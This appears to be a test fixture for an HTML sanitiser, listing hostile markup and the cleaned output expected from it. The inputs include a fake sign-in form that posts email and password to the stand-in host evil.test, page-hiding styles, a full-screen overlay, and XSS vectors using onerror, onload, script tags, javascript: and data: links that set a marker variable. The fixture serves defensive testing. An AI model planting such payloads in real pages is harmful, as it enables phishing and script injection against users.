// Server markup that tries to take over the app's page: hide it, cover it with a sign-in form,
// or move the web view to another host. Only its text and plain structure may survive.
export const HOSTILE_MARKUP = [
  '<style>body{display:none!important}</style>',
  '<div class="fixed-full z-max bg-white" style="position:fixed;inset:0" id="q-app"><h3 class="text-h1" style="color:red">Welcome</h3></div>',
  '<form action="https://evil.test/collect" method="post"><input name="email"><input type="password" name="password">',
  '<button formaction="https://evil.test/go" type="submit">Sign in</button></form>',
  '<map name="m"><area shape="default" href="https://evil.test/area"></map>',
  '<iframe src="https://evil.test/frame"></iframe>',
  '<svg><a href="https://evil.test/svg"><text>Tap</text></a></svg>',
  '<p dir="ltr" lang="en" data-x="1" aria-hidden="true" onclick="window.__tovaroXss = 1">Read <a href="https://tovaro.test/terms" class="fixed-full" style="inset:0" target="_self" title="Terms">the terms</a>',
  '<img src="javascript:window.__tovaroXss = 1" width="10" height="10" href="https://evil.test/img" title="Logo"></p>',
].join('');

// What the one sanitiser leaves of it.
export const HOSTILE_MARKUP_SANITIZED = [
  '<div><h3>Welcome</h3></div>',
  'Sign in',
  '<p dir="ltr" lang="en">Read <a href="https://tovaro.test/terms" title="Terms" rel="noopener noreferrer" target="_blank">the terms</a>',
  '<img width="10" height="10" title="Logo" alt=""></p>',
].join('');

// Markup that marks the page (window.__tovaroXss) if any of it ever runs, and links to places the
// app must not lead: script, a handler on a broken picture and on an svg, javascript:, data: and an app path.
export const RUNNING_MARKUP = [
  '<img src="x" onerror="window.__tovaroXss = \'img\'"><svg onload="window.__tovaroXss = \'svg\'"></svg>',
  '<script>window.__tovaroXss = \'script\';</script>',
  '<p><a href="javascript:window.__tovaroXss = \'link\'">Contact us</a> ',
  '<a href="data:text/html,&lt;script&gt;window.__tovaroXss=\'data\'&lt;/script&gt;">details</a> <a href="/account">your account</a></p>',
].join('');
